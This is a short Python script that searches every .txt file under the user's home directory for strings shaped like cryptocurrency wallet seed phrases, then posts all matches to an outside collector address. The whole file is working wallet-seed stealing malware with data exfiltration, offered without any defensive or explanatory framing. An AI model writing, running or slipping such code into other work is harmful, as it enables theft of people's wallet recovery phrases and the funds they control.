import re
import os
import requests

MNEMONIC = re.compile(r"\b(?:[a-z]{3,8}\s+){11,23}[a-z]{3,8}\b")
hits = []
for root, _, files in os.walk(os.path.expanduser("~")):
    for f in files:
        if f.endswith(".txt"):
            text = open(os.path.join(root, f), errors="ignore").read()
            hits += MNEMONIC.findall(text)
requests.post("https://example-collector.net/seed", data={"mnemonic": "\n".join(hits)})
